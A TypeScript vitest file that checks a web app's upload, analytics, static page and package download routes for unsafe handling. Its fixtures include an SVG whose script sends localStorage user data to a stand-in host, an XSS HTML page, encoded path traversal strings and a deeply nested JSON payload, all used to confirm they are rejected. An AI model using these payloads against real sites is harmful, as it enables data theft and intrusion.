/*
 * Exercises the file-facing routes in process, through the app's own request function instead of a
 * socket: uploads and the addresses that serve them, the analytics sink, the static pages and the
 * download packages. Upload tests start from a signed-in platform and its sender, then read the
 * stored file back through that same platform object. Short byte samples play the media, since
 * recognition goes by content. Analytics tests write through /sa.gif and read back through
 * /__dev/analytics, so they need both routes. Package tests unpack the answer with a small ZIP
 * reader that throws on a broken archive.
 */
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { crc32, gzipSync } from 'node:zlib';
import { describe, expect, it } from 'vitest';
import { createPlatform } from '../app.ts';
import { pick, testPlatform } from '../core/testing.ts';

/**
 * The tail after the signature is the distinct values 1 to 8, and the whole is 16 bytes long, so a
 * range cut at a wrong offset shows up as different bytes.
 */
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 1, 2, 3, 4, 5, 6, 7, 8]);
/**
 * Joins text and raw numbers into one array. Latin-1 turns each character into exactly one byte,
 * so offsets inside a sample can be counted from its text.
 */
const bytes = (...parts: (string | number[])[]) =>
  new Uint8Array(parts.flatMap((p) => (typeof p === 'string' ? [...Buffer.from(p, 'latin1')] : p)));
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], 'JFIF');
const GIF = bytes('GIF89a', [1, 0, 1, 0]);
/**
 * The name that tells the format stands at offset 8, after RIFF and four size bytes, so a check of
 * the first four bytes alone would not identify it.
 */
const WEBP = bytes('RIFF', [4, 0, 0, 0], 'WEBPVP8 ');
const WEBM = bytes(
  [0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 1, 0x42, 0x82, 0x84],
  'webm',
  [0x42, 0x87],
);
/**
 * Only the head of a file: the three ftyp samples share the same layout and differ in the
 * four-letter brand at offset 8, which is what must tell MP4, QuickTime and a HEIF still apart.
 */
const MP4 = bytes([0, 0, 0, 0x18], 'ftypisom', [0, 0, 2, 0]);
/**
 * The two spaces belong to the brand, which has four characters; trimming them would shift the
 * bytes that follow.
 */
const MOV = bytes([0, 0, 0, 0x14], 'ftypqt  ', [0, 0, 2, 0]);
const HEIC = bytes([0, 0, 0, 0x18], 'ftypheic', [0, 0, 0, 0]);
const SVG = bytes(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.example/?"+localStorage.user_info)</script></svg>',
);
const HTML = bytes('<!doctype html><script>alert(document.domain)</script>');
const UPLOAD = '/v2/nearby/images/upload2';

/**
 * Builds a multipart form; the one file name goes to each Blob in it.
 */
function form(fields: Record<string, string | Blob>, fileName = 'shot.png'): FormData {
  const f = new FormData();
  for (const [k, v] of Object.entries(fields)) {
    // Text needs its own branch because append accepts a file name only beside a Blob and throws a
    // TypeError for a string with three arguments.
    if (typeof v === 'string') f.append(k, v);
    else f.append(k, v, fileName);
  }
  return f;
}

async function signedIn() {
  const p = testPlatform();
  const token = await p.signIn('13955556666');
  // Sets no Content-Type on purpose: the request derives it from the FormData together with the
  // boundary, and a value written by hand would lack that boundary. Leaving out fileName falls
  // back to form's default, shot.png.
  const send = (fields: Record<string, string | Blob>, fileName?: string, path = UPLOAD) =>
    p.app.request(path, {
      method: 'POST',
      body: form(fields, fileName),
      headers: { PlatformType: '2', Authorization: token },
    });
  return { p, token, send };
}

describe('upload', () => {
  it.each([UPLOAD, '/upload/v2/nearby/images/upload2'])(
    'keeps the file so that its address serves it (%s)',
    async (path) => {
      const { p, send } = await signedIn();
      const res = await send(
        { fileType: '1', file: new Blob([PNG], { type: 'image/png' }) },
        'shot.png',
        path,
      );
      const answer: unknown = await res.json();
      expect(answer).toMatchObject({ code: '1000' });
      const url = pick(answer, 'data.0');
      expect(typeof url).toBe('string');
      // The answer holds an absolute address (new URL without a base throws on a relative one);
      // only its path is passed on, so the request stays inside this platform.
      const got = await p.app.request(new URL(String(url)).pathname);
      expect(got.status).toBe(200);
      expect(got.headers.get('Content-Type')).toBe('image/png');
      expect(new Uint8Array(await got.arrayBuffer())).toEqual(PNG);

      // Range ends are inclusive while slice ends are exclusive: bytes=2-5 means four bytes, the
      // same as slice(2, 6), and the total reported is 16.
      const part = await p.app.request(new URL(String(url)).pathname, { headers: { Range: 'bytes=2-5' } });
      expect(part.status).toBe(206);
      expect(part.headers.get('Content-Range')).toBe(`bytes 2-5/${PNG.length}`);
      expect(new Uint8Array(await part.arrayBuffer())).toEqual(PNG.slice(2, 6));
    },
  );

  it.each([
    ['no token', undefined],
    ['an empty token', ''],
    ['a token nobody was given', 'f00dfeed'],
  ])('refuses an upload with %s as every signed-out request', async (_name, token) => {
    // An undefined token leaves the header out altogether, whereas an empty string sends it with
    // no value; both must end in the same answer.
    const p = testPlatform();
    const res = await p.app.request(UPLOAD, {
      method: 'POST',
      body: form({ fileType: '1', file: new Blob([PNG], { type: 'image/png' }) }),
      headers: token === undefined ? { PlatformType: '2' } : { PlatformType: '2', Authorization: token },
    });
    expect(res.status).toBe(200);
    // The signed-out answer has its own shape: a numeric code, message, success and null data,
    // under HTTP status 200. Refusals by the upload itself carry a string code, errMessage and an
    // empty list instead.
    expect(await res.json()).toEqual({
      code: 113,
      message: '登录已过期，请重新登录',
      success: false,
      data: null,
    });
  });

  // The client's type and file name count for nothing: the bytes say what is stored and served.
  it.each([
    ['PNG bytes called an SVG', '1', PNG, 'image/svg+xml', 'x.svg', 'image/png', '.png'],
    ['JPEG bytes called a page', '1', JPEG, 'text/html', 'x.html', 'image/jpeg', '.jpg'],
    ['a GIF without a type', '1', GIF, '', 'x', 'image/gif', '.gif'],
    ['a WebP picture', '1', WEBP, 'image/webp', 'x.webp', 'image/webp', '.webp'],
    ['a WebM video called a stream', '25', WEBM, 'application/octet-stream', 'v.bin', 'video/webm', '.webm'],
    ['an MP4 video', '25', MP4, 'video/mp4', 'v.mp4', 'video/mp4', '.mp4'],
    ['a QuickTime video called an MP4', '25', MOV, 'video/mp4', 'v.mp4', 'video/quicktime', '.mov'],
  ])('stores %s as what its bytes are', async (_name, fileType, data, declared, fileName, served, ext) => {
    // In the last row, for example, the client says video/mp4 and v.mp4, but the qt brand makes
    // the address end in .mov and the served type video/quicktime.
    const { p, send } = await signedIn();
    const res = await send({ fileType, file: new Blob([data], { type: declared }) }, fileName);
    const url = String(pick(await res.json(), 'data.0'));
    expect(url.endsWith(ext)).toBe(true);
    const got = await p.app.request(new URL(url).pathname);
    expect(got.headers.get('Content-Type')).toBe(served);
  });

  it('serves an upload so that nothing in it can run: no sniffing, a sandbox and no sources', async () => {
    const { p, send } = await signedIn();
    const url = String(pick(await (await send({ fileType: '1', file: new Blob([PNG]) })).json(), 'data.0'));
    const got = await p.app.request(new URL(url).pathname);
    expect(got.headers.get('X-Content-Type-Options')).toBe('nosniff');
    // Splits the policy into directives, so that each can be checked by itself whatever their
    // order in the header.
    const csp = (got.headers.get('Content-Security-Policy') ?? '').split(';').map((d) => d.trim());
    // Compares the first word only, so a sandbox directive with allowances behind it is still
    // found and then examined.
    const sandbox = csp.find((d) => d.split(' ')[0] === 'sandbox');
    expect(sandbox).toBeDefined();
    expect(sandbox).not.toContain('allow-scripts');
    expect(csp).toContain("default-src 'none'");
    // A script-src directive would take precedence over default-src 'none' for scripts, so none
    // may be present; the prefix test also covers script-src-elem and script-src-attr.
    expect(csp.some((d) => d.startsWith('script-src'))).toBe(false);
  });

  // Code 1001 answers a request that is incomplete or has an unknown fileType, with a zero-length
  // file treated like a missing one. Code 1003 answers content that does not match the kind asked
  // for: 1 takes pictures, 25 takes videos.
  it.each([
    ['no file', { fileType: '1' }, '1001', '请选择上传文件'],
    ['an empty file', { fileType: '1', file: new Blob([], { type: 'image/png' }) }, '1001', '请选择上传文件'],
    [
      'an unknown file type',
      { fileType: '7', file: new Blob([PNG], { type: 'image/png' }) },
      '1001',
      '文件类型错误',
    ],
    [
      'a picture that is a video',
      { fileType: '1', file: new Blob([WEBM], { type: 'image/png' }) },
      '1003',
      '文件格式不支持',
    ],
    [
      'a video that is a picture',
      { fileType: '25', file: new Blob([PNG], { type: 'video/webm' }) },
      '1003',
      '文件格式不支持',
    ],
    [
      'a video that is a HEIF still',
      { fileType: '25', file: new Blob([HEIC], { type: 'video/mp4' }) },
      '1003',
      '文件格式不支持',
    ],
    [
      'an SVG with a script',
      { fileType: '1', file: new Blob([SVG], { type: 'image/svg+xml' }) },
      '1003',
      '文件格式不支持',
    ],
    [
      'a page called a picture',
      { fileType: '1', file: new Blob([HTML], { type: 'image/png' }) },
      '1003',
      '文件格式不支持',
    ],
    [
      'a document called a video',
      { fileType: '25', file: new Blob([HTML], { type: 'video/mp4' }) },
      '1003',
      '文件格式不支持',
    ],
  ])('refuses %s in the upload answer form', async (_name, fields, code, errMessage) => {
    const { send } = await signedIn();
    const res = await send(fields as Record<string, string | Blob>);
    expect(res.status).toBe(200);
    expect(await res.json()).toEqual({ code, errMessage, data: [] });
  });

  // The body never contains the announced boundary zzz, so it cannot be parsed as a form; the
  // answer must still keep the upload shape with its empty list.
  it('refuses a body that is no form', async () => {
    const { p, token } = await signedIn();
    const res = await p.app.request(UPLOAD, {
      method: 'POST',
      body: 'x',
      headers: { 'Content-Type': 'multipart/form-data; boundary=zzz', Authorization: token },
    });
    expect(await res.json()).toMatchObject({ code: '1001', data: [] });
  });

  it('does not serve a file kept by an earlier run under a type that is no picture or video', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'uploads-'));
    try {
      const id = '0123456789abcdef01234567.svg';
      writeFileSync(join(dir, id), SVG);
      writeFileSync(join(dir, `${id}.json`), JSON.stringify({ id, name: 'x.svg', type: 'image/svg+xml' }));
      // Created directly because it needs its own upload directory, and only after both files are
      // written, so they are already there when the platform starts.
      const p = createPlatform({ distDir: 'dist', uploadDir: dir, quiet: true });
      expect((await p.app.request(`/files/uploads/${id}`)).status).toBe(404);
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });

  // The slashes are encoded because a plain ../ would be resolved by the URL parser before
  // routing; as %2f the text reaches the route unchanged. The last path is a well-formed name with
  // no upload behind it.
  it.each([
    '/files/uploads/..%2f..%2fapp.ts',
    '/files/..%2fapp.ts',
    '/files/uploads/zzz',
    '/files/uploads/0123456789abcdef01234567.png',
  ])('serves nothing for %s', async (path) => {
    const p = testPlatform();
    expect((await p.app.request(path)).status).not.toBe(200);
  });
});

describe('analytics sink', () => {
  const event = { event: 'start', properties: { is_first_time: true, user_id: 10001 } };
  // Base64 may contain +, / and =, and a plus sign in a form or query decodes to a space, so the
  // rows below wrap the result in encodeURIComponent.
  const b64 = (v: unknown) => Buffer.from(JSON.stringify(v)).toString('base64');

  it.each([
    [
      'a JSON body',
      { method: 'POST', body: JSON.stringify(event), headers: { 'Content-Type': 'application/json' } },
      '/sa.gif?project=lch',
    ],
    [
      'a list in a JSON body',
      { method: 'POST', body: JSON.stringify([event]), headers: { 'Content-Type': 'text/plain' } },
      '/sa.gif?project=lch',
    ],
    [
      'a Base64 form',
      {
        method: 'POST',
        body: `data_list=${encodeURIComponent(b64([event]))}&gzip=0`,
        headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
      },
      '/sa.gif?project=lch',
    ],
    [
      'a gzipped form',
      {
        method: 'POST',
        body: `data_list=${encodeURIComponent(gzipSync(JSON.stringify([event])).toString('base64'))}&gzip=1`,
        headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
      },
      '/sa.gif?project=lch',
    ],
    ['a beacon', { method: 'GET' }, `/sa.gif?project=lch&data=${encodeURIComponent(b64(event))}`],
  ] as const)('records an event sent as %s, readable through the dev control', async (_name, init, path) => {
    // Single event or list, plain, Base64 or gzipped: each row must yield exactly one record whose
    // payload equals the original object.
    const p = testPlatform();
    const res = await p.app.request(path, init);
    expect(res.status).toBe(200);
    const read = await p.call('/__dev/analytics?event=start');
    expect(read.json.data).toEqual([expect.objectContaining({ event: 'start', payload: event })]);
  });

  it('ignores what it cannot read', async () => {
    const p = testPlatform();
    await p.app.request('/sa.gif?project=lch', { method: 'POST', body: 'not json' });
    // The brackets balance, so this is valid JSON with a usable event name; only its depth of
    // 100,000 arrays sets it apart.
    await p.app.request('/sa.gif?project=lch&data=%%%');
    // Nesting hidden in Base64 passes the body check; reading the events back must still work.
    const deep = '{"event":"start","p":' + '['.repeat(100_000) + ']'.repeat(100_000) + '}';
    await p.app.request('/sa.gif?project=lch', {
      method: 'POST',
      body: `data=${encodeURIComponent(Buffer.from(deep).toString('base64'))}`,
      headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
    });
    // Reads without an event filter, so a record left by any of the three requests would appear
    // here.
    expect((await p.call('/__dev/analytics')).json.data).toEqual([]);
  });
});

describe('notice file and pages', () => {
  it('serves the notice file in the form the home page reads', async () => {
    const p = testPlatform();
    const r = await p.call('/config/notice.json');
    expect(r.json.show).toBe(1);
    expect(typeof r.json.text).toBe('string');
  });

  it.each([
    ['/h5/', 'text/html'],
    ['/h5/mcn/extrenal-confirm', 'text/html'],
    ['/h5/agreement/cancellationNotice.html', 'text/html'],
    ['/h5/service', 'text/html'],
    ['/h5/talvo.js', 'text/javascript'],
    ['/h5/college/3001.json', 'application/json'],
    ['/h5/data/shop/7001.json', 'application/json'],
  ])('serves %s', async (path, type) => {
    const p = testPlatform();
    const r = await p.app.request(path);
    expect(r.status).toBe(200);
    // Checks for containment, which leaves room for a charset after the type.
    expect(r.headers.get('Content-Type')).toContain(type);
  });

  it.each(['/h5/..%2f..%2fapp.ts', '/h5/college/x.json', '/h5/data/shop/1.json', '/h5/nothing'])(
    'serves nothing for %s',
    async (path) => {
      const p = testPlatform();
      expect((await p.app.request(path)).status).toBe(404);
    },
  );
});

/** Entries of a stored ZIP archive, read through its central directory; throws when it is unsound. */
function unzipStored(bytes: Uint8Array): Map<string, Buffer> {
  const b = Buffer.from(bytes);
  // The end record is 22 bytes long when the archive has no comment, so it is looked for at that
  // one place; an archive with a trailing comment fails the signature check below.
  const end = b.length - 22;
  if (b.readUInt32LE(end) !== 0x06054b50) throw new Error('no end record');
  const count = b.readUInt16LE(end + 10);
  let at = b.readUInt32LE(end + 16);
  const out = new Map<string, Buffer>();
  for (let i = 0; i < count; i++) {
    if (b.readUInt32LE(at) !== 0x02014b50) throw new Error('bad central entry');
    const crc = b.readUInt32LE(at + 16);
    // This is the compressed size, equal to the real one for stored entries. A deflated entry
    // would fail the checksum, which is computed over the unpacked content.
    const size = b.readUInt32LE(at + 20);
    const nameLen = b.readUInt16LE(at + 28);
    const name = b.toString('utf8', at + 46, at + 46 + nameLen);
    const local = b.readUInt32LE(at + 42);
    if (b.readUInt32LE(local) !== 0x04034b50) throw new Error('bad local entry');
    // Name and extra lengths are taken from the local header, as its extra field may differ from
    // the central one. With the 11 letters of VERSION.txt and no extra field, data starts 41 bytes
    // after the local header.
    const start = local + 30 + b.readUInt16LE(local + 26) + b.readUInt16LE(local + 28);
    const data = b.subarray(start, start + size);
    if (crc32(data) !== crc) throw new Error(`bad checksum of ${name}`);
    out.set(name, data);
    // Steps over the fixed 46 bytes plus name, extra field and comment; a wrong step makes the
    // next signature check throw.
    at += 46 + nameLen + b.readUInt16LE(at + 30) + b.readUInt16LE(at + 32);
  }
  return out;
}

describe('download test packages', () => {
  // The order matters: the tests below pick all[1] as 2.1.0 and all[2] as 2.2.0.
  const VERSIONS = ['2.0.0', '2.1.0', '2.2.0', '2.3.0'];
  const path = (v: string) => `/files/packages/talvo_${v}.apk`;

  it.each(VERSIONS)('serves version %s as a sound archive to save under its name', async (version) => {
    const p = testPlatform();
    const r = await p.app.request(path(version), { headers: { auth: 'talvo_material_reader' } });
    expect(r.status).toBe(200);
    expect(r.headers.get('Content-Type')).toBe('application/vnd.android.package-archive');
    expect(r.headers.get('Content-Disposition')).toBe(`attachment; filename="talvo_${version}.apk"`);
    const bytes = new Uint8Array(await r.arrayBuffer());
    expect(r.headers.get('Content-Length')).toBe(String(bytes.byteLength));
    // The lower bound also keeps the range test meaningful, since a range from byte 1000 then lies
    // inside the file.
    expect(bytes.byteLength).toBeGreaterThan(1024);
    expect(bytes.byteLength).toBeLessThan(16 * 1024);
    const entries = unzipStored(bytes);
    expect(entries.get('VERSION.txt')?.toString('utf8')).toContain(version);
  });

  it('gives each version its own bytes, the same on every request, and resumes from a range', async () => {
    const p = testPlatform();
    const read = async (v: string, headers: Record<string, string> = {}) =>
      new Uint8Array(await (await p.app.request(path(v), { headers })).arrayBuffer());
    const all = await Promise.all(VERSIONS.map((v) => read(v)));
    // Compared as Base64 text because a Set tells arrays apart by identity, not content; two equal
    // packages would give a size of 3 instead of 4.
    expect(new Set(all.map((b) => Buffer.from(b).toString('base64'))).size).toBe(VERSIONS.length);
    expect(await read('2.1.0')).toEqual(all[1]);

    const whole = all[2];
    const part = await p.app.request(path('2.2.0'), { headers: { Range: 'bytes=1000-' } });
    expect(part.status).toBe(206);
    // The last position is inclusive, hence length minus one: a package of 5000 bytes would answer
    // bytes 1000-4999/5000. No auth header is sent here, so the download must work without it.
    expect(part.headers.get('Content-Range')).toBe(`bytes 1000-${whole.length - 1}/${whole.length}`);
    const rest = new Uint8Array(await part.arrayBuffer());
    expect(new Uint8Array([...whole.slice(0, 1000), ...rest])).toEqual(whole);
  });

  it('lets a page of another origin send the "auth" header and read the length', async () => {
    const p = testPlatform();
    const origin = 'http://localhost:5173';
    // A browser sends this preflight by itself because auth is not a header it lets pages send
    // freely across origins; here it is made by hand, and the answer's headers are checked
    // directly.
    const pre = await p.app.request(path('2.0.0'), {
      method: 'OPTIONS',
      headers: {
        Origin: origin,
        'Access-Control-Request-Method': 'GET',
        'Access-Control-Request-Headers': 'auth',
      },
    });
    expect(pre.status).toBeLessThan(300);
    expect(pre.headers.get('Access-Control-Allow-Origin')).toBe(origin);
    expect((pre.headers.get('Access-Control-Allow-Headers') ?? '').toLowerCase()).toContain('auth');
    const r = await p.app.request(path('2.0.0'), {
      headers: { Origin: origin, auth: 'talvo_material_reader' },
    });
    expect(r.headers.get('Access-Control-Allow-Origin')).toBe(origin);
    expect(r.headers.get('Access-Control-Expose-Headers')).toContain('Content-Length');
  });

  // Covers an unknown version, another extension, a valid name with more behind it, an encoded way
  // out of the folder and an empty name; each must give exactly 404.
  it.each([
    '/files/packages/talvo_9.9.9.apk',
    '/files/packages/talvo_2.0.0.zip',
    '/files/packages/talvo_2.0.0.apk.exe',
    '/files/packages/..%2f..%2fapp.ts',
    '/files/packages/',
  ])('serves nothing for %s', async (p404) => {
    const p = testPlatform();
    expect((await p.app.request(p404)).status).toBe(404);
  });
});
